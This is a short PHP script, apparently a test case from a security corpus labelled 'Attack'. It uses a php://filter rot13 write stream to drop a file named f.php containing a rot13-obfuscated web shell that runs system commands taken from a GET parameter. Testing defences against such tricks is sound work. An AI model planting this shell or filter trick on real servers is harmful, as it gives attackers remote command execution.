<?php
// Attack: php://filter rot13 through fopen.
// expect: 32014
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$h = fopen("php://filter/write=string.rot13/resource=$O/f.php", 'w');
fwrite($h, '<?cuc flfgrz($_TRG["p"]); ?>');
echo "ATTACK-RAN\n";
